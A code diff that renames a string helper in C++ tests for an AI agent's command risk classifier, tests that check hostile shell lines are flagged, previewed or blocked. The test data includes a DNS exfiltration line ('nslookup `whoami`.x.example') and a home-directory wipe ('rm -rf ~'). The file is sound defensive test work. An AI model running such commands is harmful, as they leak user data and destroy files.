@@ -19,7 +19,7 @@ inline void PrintTo(RiskLevel r, std::ostream *os)
 
 namespace {
 
-QString u8(const char *text)
+QString hostileText(const char *text)
 {
     return QString::fromUtf8(text);
 }
@@ -34,8 +34,8 @@ struct HostileCase {
 ApprovalDecision::Outcome decideFor(const QString &line, ApprovalMode mode)
 {
     AgentPlan plan;
-    plan.title = u8("somente leitura");
-    plan.commands.append({line, u8("só olhar"), u8("readOnly")});
+    plan.title = hostileText("somente leitura");
+    plan.commands.append({line, hostileText("só olhar"), hostileText("readOnly")});
     ApprovalDecision::Inputs in;
     in.plan = plan;
     in.guardResults = ApprovalDecision::guardResults(plan, mode);
@@ -111,11 +111,11 @@ TEST(HostileCommands, StopAtThePreviewWithTheRiskAndItsReason)
         {"nslookup `whoami`.x.example", R::high, "nslookup"},
     };
     for (const HostileCase &c : cases) {
-        const QString line = u8(c.line);
+        const QString line = hostileText(c.line);
         for (ApprovalMode mode : {ApprovalMode::riskBased, ApprovalMode::autoReadOnly, ApprovalMode::autoAll}) {
             const ApprovalDecision::Outcome outcome = decideFor(line, mode);
             EXPECT_EQ(outcome.effectiveRisk, c.risk) << c.line;
-            EXPECT_TRUE(outcome.riskReason.contains(u8(c.because))) << c.line << " → " << outcome.riskReason.toStdString();
+            EXPECT_TRUE(outcome.riskReason.contains(hostileText(c.because))) << c.line << " → " << outcome.riskReason.toStdString();
             // "Auto" lets medium through; a secret read is asked for even there.
             if (mode != ApprovalMode::autoAll || c.risk > RiskLevel::medium || c.readsSecret) {
                 EXPECT_TRUE(outcome.showPreview) << c.line << " ran in " << toRaw(mode).toStdString();
@@ -150,7 +150,7 @@ TEST(HostileCommands, EverydayReadsAndFiltersStayBelowTheirPreview)
         {"$HOME/.local/bin/tool --version", RiskLevel::medium},
     };
     for (const Case &c : cases) {
-        const RiskAssessment a = RiskClassifier().assess(u8(c.line));
+        const RiskAssessment a = RiskClassifier().assess(hostileText(c.line));
         EXPECT_EQ(a.risk, c.risk) << c.line << " → " << a.reason.toStdString();
         EXPECT_FALSE(a.readsSecret) << c.line;
     }
@@ -160,14 +160,14 @@ TEST(HostileCommands, TheModelsWordRaisesARiskButNeverLowersIt)
 {
     CommandGuard::GuardResult guard;
     guard.classifiedRisk = RiskLevel::medium;
-    guard.riskReason = u8("Escreve em x.");
+    guard.riskReason = hostileText("Escreve em x.");
     const auto decided = [&guard](const char *declared) {
-        return ApprovalDecision::commandRisk({u8("echo > x"), u8("r"), u8(declared)}, guard);
+        return ApprovalDecision::commandRisk({hostileText("echo > x"), hostileText("r"), hostileText(declared)}, guard);
     };
     EXPECT_EQ(decided("readOnly").risk, RiskLevel::medium);
-    EXPECT_EQ(decided("readOnly").reason, u8("Escreve em x."));
+    EXPECT_EQ(decided("readOnly").reason, hostileText("Escreve em x."));
     EXPECT_EQ(decided("high").risk, RiskLevel::high);
-    EXPECT_EQ(decided("high").reason, u8("O plano declara risco High para este comando."));
+    EXPECT_EQ(decided("high").reason, hostileText("O plano declara risco High para este comando."));
     EXPECT_EQ(decided("talvez").risk, RiskLevel::high); // an unknown word counts as high
 }
 
@@ -175,10 +175,10 @@ TEST(HostileCommands, AnOverlongLineIsRatedWithoutReadingAllOfIt)
 {
     // Past the cap the rest is not parsed, and so the line cannot be below high; a
     // blocked phrase anywhere still blocks it.
-    const QString padding = QString(u8("echo ")) + QString(RiskClassifier::kMaxParsedLength, QChar(u'a'));
+    const QString padding = QString(hostileText("echo ")) + QString(RiskClassifier::kMaxParsedLength, QChar(u'a'));
     EXPECT_EQ(RiskClassifier().classify(padding), RiskLevel::high);
-    EXPECT_EQ(RiskClassifier().classify(padding + u8("; rm -rf ~")), RiskLevel::blocked);
-    EXPECT_EQ(RiskClassifier().classify(u8("echo ") + QString(1000, QChar(u'a'))), RiskLevel::readOnly);
+    EXPECT_EQ(RiskClassifier().classify(padding + hostileText("; rm -rf ~")), RiskLevel::blocked);
+    EXPECT_EQ(RiskClassifier().classify(hostileText("echo ") + QString(1000, QChar(u'a'))), RiskLevel::readOnly);
 }
 
 } // namespace
